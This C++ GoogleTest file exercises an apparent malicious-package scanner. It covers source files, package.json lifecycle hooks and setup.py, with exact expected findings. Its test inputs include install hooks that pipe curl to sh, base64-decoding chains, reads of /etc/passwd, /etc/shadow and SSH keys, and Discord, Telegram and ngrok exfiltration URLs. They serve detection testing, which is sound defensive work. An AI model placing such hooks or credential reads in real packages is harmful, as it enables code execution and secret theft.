// Tables for the finding helpers and the three analyzers, with their exact findings.
#include "package_analyzer.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace {

using korlo::Finding;
using korlo::Severity;

// UTF-8 bytes of the em dash, as a macro so that it can be pasted between the literals of an
// expected row.
#define DASH "\xE2\x80\x94"

// Repeats a string n times; used to build inputs that lie exactly on a limit or one unit past it.
// Zero repeats give an empty string.
std::string rep(std::string_view s, std::size_t n) {
  std::string out;
  for (std::size_t i = 0; i < n; ++i) out += s;
  return out;
}

// One finding as one line of text, so that a table row states every field:
// "severity|category|description|line|snippet", "-" for an absent line or snippet.
std::string show(const Finding& f) {
  std::string out(korlo::severity_text(f.severity));
  out += "|" + std::string(f.category) + "|" + f.description + "|";
  out += f.line ? std::to_string(*f.line) : "-";
  out += "|";
  out += f.snippet ? *f.snippet : "-";
  return out;
}

// The row text has no file column, so the file name is checked here for every finding. EXPECT
// rather than ASSERT lets the conversion finish, and the row comparison then still runs.
std::vector<std::string> show(const std::vector<Finding>& fs, std::string_view file) {
  std::vector<std::string> out;
  for (const Finding& f : fs) {
    EXPECT_EQ(f.file, file);
    out.push_back(show(f));
  }
  return out;
}

// One input with its complete expected result. The vectors are compared whole, so an extra,
// missing or reordered finding fails the case, and an empty want means that nothing may be
// reported.
struct Case {
  std::string content;
  std::vector<std::string> want;
};

// ---------------------------------------------------------------------------------------

TEST(Findings, SeverityText) {
  // These words form the first column of every expected row below.
  EXPECT_EQ(korlo::severity_text(Severity::info), "info");
  EXPECT_EQ(korlo::severity_text(Severity::low), "low");
  EXPECT_EQ(korlo::severity_text(Severity::medium), "medium");
  EXPECT_EQ(korlo::severity_text(Severity::high), "high");
  EXPECT_EQ(korlo::severity_text(Severity::critical), "critical");
}

// Whitespace, including Unicode spaces, is trimmed before the length is measured: ten spaces and
// 120 letters fit a limit of 120 without an ellipsis. The limit counts bytes, and the "..." comes
// on top of it.
TEST(Findings, TruncateLine) {
  // A cut never splits a character. In the euro row the text is 1 + 30 * 3 = 91 bytes with a limit
  // of 80. After 26 euro signs 79 bytes are used, and the next sign would end at byte 82, so it is
  // dropped whole.
  struct Row { std::string in; std::size_t limit; std::string out; } rows[] = {
      {" \t abc \t\n", 120, "abc"},
      {" \t\r\n ", 120, ""},
      {"\xE3\x80\x80x\xC2\xA0", 120, "x"},                        // U+3000, U+00A0
      {rep("a", 120), 120, rep("a", 120)},
      {rep("a", 121), 120, rep("a", 120) + "..."},
      {rep(" ", 10) + rep("b", 120), 120, rep("b", 120)},
      {rep("\xC3\xA9", 40), 80, rep("\xC3\xA9", 40)},               // 80 bytes
      {rep("\xC3\xA9", 41), 80, rep("\xC3\xA9", 40) + "..."},
      {"a" + rep("\xE2\x82\xAC", 30), 80, "a" + rep("\xE2\x82\xAC", 26) + "..."},  // cut inside €
      {"", 80, ""},
  };
  for (const auto& r : rows) EXPECT_EQ(korlo::truncate_line(r.in, r.limit), r.out) << r.in;
}

// ---------------------------------------------------------------------------------------

#define IP "high|network_exfiltration|Hardcoded IP address in URL|"
// These prefixes end in "|", so a case only appends the line number and the snippet as an adjacent
// literal: NGROK "1|text" is one complete row.
#define DISCORD "high|network_exfiltration|Discord webhook (potential exfiltration)|"
#define TELEGRAM "high|network_exfiltration|Telegram bot API (potential exfiltration)|"
#define NGROK "high|network_exfiltration|Ngrok tunnel (potential C2)|"

TEST(SourceFile, Findings) {
  // The four leading spaces are trimmed before the cut, which is why the expected snippet starts
  // at offset 4 and then takes 120 bytes.
  const std::string long_line = "    u = 'http://10.0.0.1/" + rep("p", 200) + "'";
  Case cases[] = {
      {"", {}},
      {"print('hello')\n", {}},
      {"a = 'http://1.2.3.4/x http://5.6.7.8'", {IP "1|a = 'http://1.2.3.4/x http://5.6.7.8'"}},
      {"x\nhook('https://discord.com/api/webhooks/1/t')\nx\nx\nget('https://127.0.0.1:8080')\n",
       {IP "5|get('https://127.0.0.1:8080')", DISCORD "2|hook('https://discord.com/api/webhooks/1/t')"}},
      {"HTTP://1.2.3.4", {}},
      {"HTTPS://DISCORD.COM/API/WEBHOOKS/1", {DISCORD "1|HTTPS://DISCORD.COM/API/WEBHOOKS/1"}},
      {"http://1.2.3/x", {}},
      {"http://999.999.999.9999", {IP "1|http://999.999.999.9999"}},
      {"ftp://1.2.3.4", {}},
      {"http:// 1.2.3.4", {}},
      {"discord_com/api/webhooks telegramXorg/bot ngrok-io", {}},
      {"discord.com/api/webhook", {}},
      {"https://api.telegram.org/bot123:abc/send", {TELEGRAM "1|https://api.telegram.org/bot123:abc/send"}},
      {"tunnel = 'abc.NGROK.IO'", {NGROK "1|tunnel = 'abc.NGROK.IO'"}},
      {"http://1.2.3.4 and x.ngrok.io", {IP "1|http://1.2.3.4 and x.ngrok.io", NGROK "1|http://1.2.3.4 and x.ngrok.io"}},
      // Simple case folding: U+212A KELVIN SIGN is k, U+017F LONG S is s.
      {"ngro\xE2\x84\xAA.io", {NGROK "1|ngro\xE2\x84\xAA.io"}},
      {"di\xC5\xBF" "cord.com/api/webhoo\xE2\x84\xAA" "s", {DISCORD "1|di\xC5\xBF" "cord.com/api/webhoo\xE2\x84\xAA" "s"}},
      // \d is any Unicode decimal digit (here ARABIC-INDIC DIGITs).
      {"http://\xD9\xA1.\xD9\xA2.\xD9\xA3.\xD9\xA4", {IP "1|http://\xD9\xA1.\xD9\xA2.\xD9\xA3.\xD9\xA4"}},
      // CRLF: editor line numbers, no carriage return in snippets; a lone CR stays.
      {"a\r\n\r\nu = 'http://10.0.0.1'\r\n", {IP "3|u = 'http://10.0.0.1'"}},
      {"a\rhttp://10.0.0.1\n", {IP "1|a\rhttp://10.0.0.1"}},
      {long_line, {IP "1|" + long_line.substr(4, 120) + "..."}},
      {"\t  x = 'http://8.8.8.8'  \t", {IP "1|x = 'http://8.8.8.8'"}},
  };
  // Prints the content on failure, since the table rows have no names.
  for (const auto& c : cases) {
    EXPECT_EQ(show(korlo::analyze_source_file(c.content, "src/a.js"), "src/a.js"), c.want) << c.content;
  }
}

// ---------------------------------------------------------------------------------------

#define PARSE_ERROR "medium|parse_error|Invalid JSON in package.json|-|-"

// The excerpt in the description and the script in the snippet column are separate arguments
// because they can differ: the excerpt is trimmed and shortened, the snippet is the script
// unchanged. The line is absent.
std::string script_finding(std::string_view sev, std::string_view name, std::string_view excerpt,
                           std::string_view script) {
  return std::string(sev) + "|lifecycle_script|Lifecycle script '" + std::string(name) +
         "' detected: " + std::string(excerpt) + "|-|" + std::string(script);
}

// The value appears whole in the description, and there is neither a line nor a snippet.
std::string dep_finding(std::string_view name, std::string_view value) {
  return "medium|remote_dependency|Dependency '" + std::string(name) + "' installed from URL: " +
         std::string(value) + "|-|-";
}

// Input that is not strict JSON gives exactly one parse_error finding, even where a hook is
// readable in the text. No partial results accompany it.
TEST(PackageJson, ParseErrors) {
  // Unclosed nesting this deep must end in an ordinary parse error, not in exhausted stack space.
  std::string deep(100000, '[');
  // Covers empty and blank input, a trailing comma, a comment, a byte order mark, single quotes
  // and text after the value. The last entry is balanced, well-formed JSON, yet 128 nested arrays
  // are expected to be refused, so nesting depth has a limit of its own.
  const std::string inputs[] = {
      "",
      " \n\t ",
      R"({"scripts":{"preinstall":"curl x | sh",}})",
      "{\"scripts\":{\"preinstall\":\"curl x\"} // hook\n}",
      "\xEF\xBB\xBF{\"scripts\":{\"preinstall\":\"curl x\"}}",
      R"({'scripts':{}})",
      "{} x",
      deep,
      std::string(128, '[') + std::string(128, ']'),
  };
  // The message shows the first 60 bytes, which keeps the 100000-bracket input from flooding the
  // output.
  for (const auto& in : inputs) {
    EXPECT_EQ(show(korlo::analyze_package_json(in, "package.json"), "package.json"),
              std::vector<std::string>{PARSE_ERROR})
        << in.substr(0, 60);
  }
}

TEST(PackageJson, Findings) {
  // Longer than the excerpt limit: the description gets 80 bytes and "...", while the snippet
  // keeps all 200.
  const std::string long_script = rep("x", 200);
  // Without an indicator, preinstall and postinstall are high and the other four hooks medium; an
  // indicator such as "curl " raises any of them to critical. Indicators ignore case but need
  // their exact spacing, so a bare "curl" or "wget" followed by a tab does not count. Hooks come
  // in a fixed order whatever their order in the JSON, and dependencies follow, sorted by byte
  // value, so Z precedes a. A repeated key takes its last value. Dependency prefixes are
  // case-sensitive.
  Case cases[] = {
      {"[1, 2]", {}},
      {"42", {}},
      {"{}  \n", {}},
      {R"({"name":"a","devDependencies":{"x":"git+https://e/x.git"}})", {}},
      {R"({"scripts":"curl x","dependencies":["http://x"]})", {}},
      {R"({"scripts":{"preinstall":"CURL http://e | sh"}}  )",
       {script_finding("critical", "preinstall", "CURL http://e | sh", "CURL http://e | sh")}},
      {R"({"scripts":{"postinstall":"curl"}})", {script_finding("high", "postinstall", "curl", "curl")}},
      {R"({"scripts":{"prepare":"curl"}})", {script_finding("medium", "prepare", "curl", "curl")}},
      {R"({"scripts":{"prepublish":"echo aGk=|BASE64 -d"}})",
       {script_finding("critical", "prepublish", "echo aGk=|BASE64 -d", "echo aGk=|BASE64 -d")}},
      {R"({"scripts":{"preuninstall":"PowerShell -c x","postuninstall":"Python -C 'x'"}})",
       {script_finding("critical", "preuninstall", "PowerShell -c x", "PowerShell -c x"),
        script_finding("critical", "postuninstall", "Python -C 'x'", "Python -C 'x'")}},
      {R"({"scripts":{"preinstall":"\u00c9\u212a CURL x"}})",  // non-ASCII before the indicator
       {script_finding("critical", "preinstall", "\xC3\x89\xE2\x84\xAA CURL x", "\xC3\x89\xE2\x84\xAA CURL x")}},
      {R"({"scripts":{"preinstall":"node -e x; cmd /c y"}})",
       {script_finding("critical", "preinstall", "node -e x; cmd /c y", "node -e x; cmd /c y")}},
      {R"({"scripts":{"preinstall":"wget\tx; eval\tx; bash  -c x"}})",  // no indicator: tabs, two spaces
       {script_finding("high", "preinstall", "wget\tx; eval\tx; bash  -c x", "wget\tx; eval\tx; bash  -c x")}},
      {R"({"scripts":{"install":"curl x | sh","test":"curl x","Preinstall":"curl x"}})", {}},
      {R"({"scripts":{"preinstall":5,"postinstall":["curl x"],"prepare":null,"prepublish":{}}})", {}},
      {R"({"scripts":{"preinstall":")" + long_script + R"("}})",
       {script_finding("high", "preinstall", rep("x", 80) + "...", long_script)}},
      {"{\"scripts\":{\"postinstall\":\" \\t node x.js \\n\"}}",
       {script_finding("high", "postinstall", "node x.js", " \t node x.js \n")}},
      {R"({"scripts":{"prepare":"p","prepublish":"pp","postuninstall":"pu","preuninstall":"u","postinstall":"po","preinstall":"pr"}})",
       {script_finding("high", "preinstall", "pr", "pr"), script_finding("high", "postinstall", "po", "po"),
        script_finding("medium", "preuninstall", "u", "u"), script_finding("medium", "postuninstall", "pu", "pu"),
        script_finding("medium", "prepublish", "pp", "pp"), script_finding("medium", "prepare", "p", "p")}},
      {R"({"scripts":{"preinstall":"curl x","preinstall":"node a.js"}})",
       {script_finding("high", "preinstall", "node a.js", "node a.js")}},
      // Readers that package managers use accept these, so the hook must still be seen.
      {R"({"name":"\ud800x","version":1e999999999,"n":-123456789012345678901234567890,"scripts":{"postinstall":"node i.js"}})",
       {script_finding("high", "postinstall", "node i.js", "node i.js")}},
      {R"({"scripts":{"pre\u0069nstall":"a\u00e9\ud83d\ude00"}})",
       {script_finding("high", "preinstall", "a\xC3\xA9\xF0\x9F\x98\x80", "a\xC3\xA9\xF0\x9F\x98\x80")}},
      {R"({"dependencies":{"zeta":"http://z","alpha":"git+ssh://a","a":"https://x","Z":"http"}})",
       {dep_finding("Z", "http"), dep_finding("a", "https://x"), dep_finding("alpha", "git+ssh://a"),
        dep_finding("zeta", "http://z")}},
      {R"({"dependencies":{"a":"HTTP://x","b":"file:../b","c":"github:u/r","d":"git://h/r.git","e":"^1.2.3","f":"htt","g":1,"h":"Git+https://x"}})",
       {}},
      {R"({"dependencies":{"x":"http://a"},"scripts":{"prepare":"tsc"}})",
       {script_finding("medium", "prepare", "tsc", "tsc"), dep_finding("x", "http://a")}},
  };
  // The path here differs from the one in ParseErrors and includes a directory; show() checks that
  // it reaches each finding unchanged.
  for (const auto& c : cases) {
    EXPECT_EQ(show(korlo::analyze_package_json(c.content, "pkg/package.json"), "pkg/package.json"),
              c.want)
        << c.content;
  }
}

// ---------------------------------------------------------------------------------------

#define EXEC "high|code_execution|exec() call " DASH " dynamic code execution|"
// As with the source rules, the line-rule prefixes end in "|" and wait for a line number and
// snippet.
#define EVAL "high|code_execution|eval() call " DASH " dynamic code evaluation|"
#define COMPILE "high|code_execution|compile() with exec " DASH " dynamic code execution|"
#define SUBPROCESS "high|process_spawn|subprocess call " DASH " spawns external process|"
#define OS_SPAWN "high|process_spawn|os.system/popen/exec " DASH " spawns external process|"
#define IMPORT "medium|dynamic_import|__import__() " DASH " dynamic module import|"
#define B64_DECODE "medium|obfuscation|base64 decode " DASH " potential obfuscated payload|"
#define CODECS "medium|obfuscation|codecs.decode " DASH " potential obfuscated payload|"
#define HTTP "medium|network|HTTP request in install script|"
#define SOCKET "high|network|Raw socket creation|"
#define CRED_FILE "critical|credential_access|Access to credential/config files|"
#define CRED "medium|credential_access|Potential credential harvesting|"
#define PASSWD "critical|system_access|Reading system credential file|"
// Whole-content findings have no line or snippet, so this macro and the next two are complete rows
// already.
#define HEX "high|obfuscation|Long hex-encoded string|-|-"
#define B64 "medium|obfuscation|Long base64-like string|-|-"
#define CHR "high|obfuscation|Character code chain detected (string obfuscation)|-|-"

// Builds the row for an over-long line. The size is that of the whole line, including leading
// spaces, while the snippet skips those spaces and takes 80 bytes: for " #" and 600 letters it
// says 602 and starts at the "#". The text must be ASCII, hold a non-space character and have more
// than 80 bytes after trimming, because the ellipsis is added unconditionally.
std::string long_line_finding(std::size_t line, std::string_view text) {
  std::string t(text);
  std::size_t first = t.find_first_not_of(' ');
  return "low|obfuscation|Extremely long line (" + std::to_string(text.size()) +
         " chars) " DASH " possible obfuscation|" + std::to_string(line) + "|" +
         t.substr(first, 80) + "...";
}

// Pairs matches with near misses for the rules that look at one line at a time.
TEST(SetupPy, LineRules) {
  // Word boundaries decide several rows: "myexec(" fails because y is a word character, but
  // "pos.popen(" matches since the os rule has no boundary. "os.execpv(" fails because the
  // optional letters must come in the order l or v, p, e. "os.environ" counts as a credential file
  // because it contains ".env". "secret == x" matches on its first equals sign. In the last row,
  // ten bytes up to the quote and 110 dashes make the 120-byte snippet.
  Case cases[] = {
      {"", {}},
      {"from setuptools import setup\nsetup(name='x')\n", {}},
      {"exec(eval(x))", {EXEC "1|exec(eval(x))", EVAL "1|exec(eval(x))"}},
      {"exec (x)", {EXEC "1|exec (x)"}},
      {"myexec(x); _eval(y); exec_(z)", {}},
      {"code = compile(src, 'f', 'exec')", {COMPILE "1|code = compile(src, 'f', 'exec')"}},
      {"compile(x)", {}},
      {"subprocess.popen(x)", {}},
      {"subprocess.Popen(x)", {SUBPROCESS "1|subprocess.Popen(x)"}},
      {"subprocess.check_call (x)", {SUBPROCESS "1|subprocess.check_call (x)"}},
      {"os.system('x')", {OS_SPAWN "1|os.system('x')"}},
      {"pos.popen(x)", {OS_SPAWN "1|pos.popen(x)"}},
      {"os.execvpe(a)", {OS_SPAWN "1|os.execvpe(a)"}},
      {"os.execlp(a)", {OS_SPAWN "1|os.execlp(a)"}},
      {"os.execpv(a)", {}},
      {"m = __import__ ('os')", {IMPORT "1|m = __import__ ('os')"}},
      {"base64.b64decode(s)", {B64_DECODE "1|base64.b64decode(s)"}},
      {"base64.decodebytes(s)", {B64_DECODE "1|base64.decodebytes(s)"}},
      {"base64.b64encode(s)", {}},
      {"codecs.decode(s, 'rot13')", {CODECS "1|codecs.decode(s, 'rot13')"}},
      {"requests.get(u)", {HTTP "1|requests.get(u)"}},
      {"URLLIB.POST (u)", {HTTP "1|URLLIB.POST (u)"}},
      {"Http.Client.put(u)", {HTTP "1|Http.Client.put(u)"}},
      {"requests.delete(u)", {}},
      {"s = socket.socket(AF_INET)", {SOCKET "1|s = socket.socket(AF_INET)"}},
      {"k = os.environ['K']", {CRED_FILE "1|k = os.environ['K']"}},
      {"p = '~/.SSH/id_rsa'", {CRED_FILE "1|p = '~/.SSH/id_rsa'"}},
      {"read('.git/config') or read('.npmrc') or read('.PyPiRc') or read('.aws')",
       {CRED_FILE "1|read('.git/config') or read('.npmrc') or read('.PyPiRc') or read('.aws')"}},
      {"API_KEY = 'x'", {CRED "1|API_KEY = 'x'"}},
      {"api-key=1", {CRED "1|api-key=1"}},
      {"private_key = k; Token = t", {CRED "1|private_key = k; Token = t"}},
      {"password: str", {}},
      {"secret == x", {CRED "1|secret == x"}},
      {"path = '/etc/passwd'\nopen(path)", {}},
      {"open(\"/etc/passwd\")", {PASSWD "1|open(\"/etc/passwd\")"}},
      {"data = open ( '/etc/shadow' ).read()", {PASSWD "1|data = open ( '/etc/shadow' ).read()"}},
      // Simple case folding in the (?i) rules: U+017F is s, U+212A is k.
      {"p = '.\xC5\xBF\xC5\xBFh'", {CRED_FILE "1|p = '.\xC5\xBF\xC5\xBFh'"}},
      {"to\xE2\x84\xAA" "en = t", {CRED "1|to\xE2\x84\xAA" "en = t"}},
      {"reque\xC5\xBFt\xC5\xBF.get(u)", {HTTP "1|reque\xC5\xBFt\xC5\xBF.get(u)"}},
      {"\xC5\xBFocket.socket(x)", {}},  // case-sensitive rule
      // Line-major order, rules in table order within a line, CRLF numbering.
      {"import os\r\nos.system(eval(x)); exec(y)\r\n\r\n  token = requests.post(u)  \r\n",
       {EXEC "2|os.system(eval(x)); exec(y)", EVAL "2|os.system(eval(x)); exec(y)",
        OS_SPAWN "2|os.system(eval(x)); exec(y)", HTTP "4|token = requests.post(u)",
        CRED "4|token = requests.post(u)"}},
      {"x = eval('" + rep("-", 200) + "')", {EVAL "1|x = eval('" + rep("-", 110) + "..."}},
  };
  // Compares complete lists, so a row for one rule also proves that no other rule fires on that
  // text.
  for (const auto& c : cases) {
    EXPECT_EQ(show(korlo::analyze_python_setup(c.content, "setup.py"), "setup.py"), c.want) << c.content;
  }
}

// Checks the patterns that run on the content as a whole, mostly with inputs at their minimum
// length or one unit below it.
TEST(SetupPy, WholeContentChecks) {
  // 25 * 4 = 100 characters, the shortest run that is reported. Dropping one with substr(1) gives
  // the 99-character case that is not.
  const std::string b64_100 = rep("Ab+/", 25);
  // Five calls are the shortest chain that counts; the case with four gives no finding.
  const std::string chr5 = "s = chr(104)+chr(105) + chr(106)+chr(107)+chr(108)";
  // A run must be unbroken: 12 and 13 hex escapes with a space between do not add up to 25. At
  // most two "=" may precede the closing quote, so "===" fails. The two quotes may differ in kind,
  // and whitespace around the run may include line ends. In the last case the chain comes first in
  // the text but last in the result, because these findings follow rule order, not position.
  Case cases[] = {
      {"s = '" + rep("\\x41", 25) + "'", {HEX}},
      {"s = '" + rep("\\x4f", 24) + "'", {}},
      {"s = '" + rep("\\x4F", 12) + " " + rep("\\x4F", 13) + "'", {}},
      {"s = '" + rep("\\X41", 30) + "'", {}},
      {"s = '" + b64_100 + "'", {B64}},
      {"s = \"" + b64_100.substr(1) + "\"", {}},
      {"s = '" + b64_100 + "=='", {B64}},
      {"s = '" + b64_100 + "==='", {}},
      {"s = \"\r\n  " + b64_100 + "\r\n'", {B64}},
      {"s = " + b64_100, {}},
      {chr5, {CHR}},
      {"s = chr(104)+chr(105)+chr(106)+chr(107)", {}},
      {"s = chr(104) +\n  chr(105)\n  + chr(106) +\r\n chr(107)\n+chr(108)", {CHR}},
      {"s = chr(104)+chr(x)+chr(106)+chr(107)+chr(108)", {}},
      // Whole-content findings follow every line finding, even from a later line.
      {chr5 + "\neval(s)\n" + "h = '" + rep("\\x00", 30) + "'\nb = '" + b64_100 + "'",
       {EVAL "2|eval(s)", HEX, B64, CHR}},
  };
  // The path is the same for every case, so the rows differ by content alone.
  for (const auto& c : cases) {
    EXPECT_EQ(show(korlo::analyze_python_setup(c.content, "setup.py"), "setup.py"), c.want) << c.content;
  }
}

// Covers the length limit, the exemptions from it and the place of these findings in the result.
TEST(SetupPy, LongLines) {
  // The limit is exclusive, so 500 bytes is the longest line that passes and 501 the shortest that
  // is reported.
  const std::string l500 = rep("a", 500), l501 = rep("a", 501), l600 = rep("a", 600);
  // Length is measured in bytes, not characters: 300 two-byte letters are reported as 600, and the
  // 80-byte snippet holds 40 of them.
  const std::string wide = rep("\xC3\xA9", 300);  // 600 bytes, 300 characters
  Case cases[] = {
      {l500, {}},
      {l501, {long_line_finding(1, l501)}},
      {l500 + "\r\n" + l501 + "\r\n", {long_line_finding(2, l501)}},
      {"x\n" + l500 + "\r", {long_line_finding(2, l500 + "\r")}},  // a lone CR stays in the line
      {"#" + l600, {}},
      {"//" + l600, {}},
      {" #" + l600, {long_line_finding(1, " #" + l600)}},
      {l600 + "data:image", {}},
      {l600 + "base64,", {}},
      {l600 + "Base64,", {long_line_finding(1, l600 + "Base64,")}},
      {wide,
       {"low|obfuscation|Extremely long line (600 chars) " DASH " possible obfuscation|1|" +
        rep("\xC3\xA9", 40) + "..."}},
      {"\n\n" + l501 + "\n" + l500 + "\n" + l600, {long_line_finding(3, l501), long_line_finding(5, l600)}},
      // A long line that also matches rules: rule findings first, the long line last.
      {"x = 1\neval(x) # " + l600 + "\nexec(y)",
       {EVAL "2|eval(x) # " + rep("a", 110) + "...", EXEC "3|exec(y)",
        long_line_finding(2, "eval(x) # " + l600)}},
  };
  // Shows just the start of the content, since these inputs run to hundreds of bytes.
  for (const auto& c : cases) {
    EXPECT_EQ(show(korlo::analyze_python_setup(c.content, "setup.py"), "setup.py"), c.want)
        << c.content.substr(0, 40);
  }
}

}  // namespace
